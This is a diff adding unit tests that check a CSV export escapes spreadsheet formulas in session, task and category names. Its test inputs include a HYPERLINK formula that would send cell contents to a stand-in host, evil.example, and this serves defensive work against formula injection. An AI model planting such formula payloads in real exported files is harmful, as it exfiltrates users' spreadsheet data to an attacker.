@@ -15,7 +15,7 @@ import {
   valueJson,
 } from './backup-format';
 import type { Json } from './box-json';
-import { sessionsCsv } from './sessions-csv';
+import { csvText, sessionsCsv } from './sessions-csv';
 
 const types = recordTypes();
 const at = (text: string) => new Date(text);
@@ -214,5 +214,35 @@ describe('sessionsCsv', () => {
     });
     const row = sessionsCsv([run], [], []).split('\r\n')[1]?.split(',');
     expect(row?.slice(3, 6)).toEqual([status, ran, '25']);
+  });
+
+  it.each([
+    ['=1+1', "'=1+1"],
+    ['=HYPERLINK("http://evil.example/?"&A1,"x")', `'=HYPERLINK("http://evil.example/?"&A1,"x")`],
+    ['+SUM(1,2)', "'+SUM(1,2)"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\tcmd', "'\tcmd"],
+    ['\rcmd', "'\rcmd"],
+    ['a=b+c-d@e', 'a=b+c-d@e'],
+    [' =1', ' =1'],
+    ["'quoted", "'quoted"],
+    ['', ''],
+  ])('writes the name %j as %j, so that a spreadsheet does not run it', (name, cell) => {
+    expect(csvText(name)).toBe(cell);
+  });
+
+  it('neutralises formula titles and category names in the rows, then quotes them', () => {
+    const formula = new Task({
+      id: 'task-1',
+      title: '=HYPERLINK("http://evil.example/?"&A1,"x")',
+      categoryId: 'cat',
+      createdAt: at('2026-12-19T08:00:00'),
+    });
+    const category = new TaskCategory({ id: 'cat', name: '@cat', color: 1, icon: 2 });
+    const row = sessionsCsv([session], [formula], [category]).split('\r\n')[1];
+    expect(row).toBe(
+      `2026-12-19 09:00:00,2026-12-19 09:25:00,focus,completed,25,25,"'=HYPERLINK(""http://evil.example/?""&A1,""x"")",'@cat`,
+    );
   });
 });
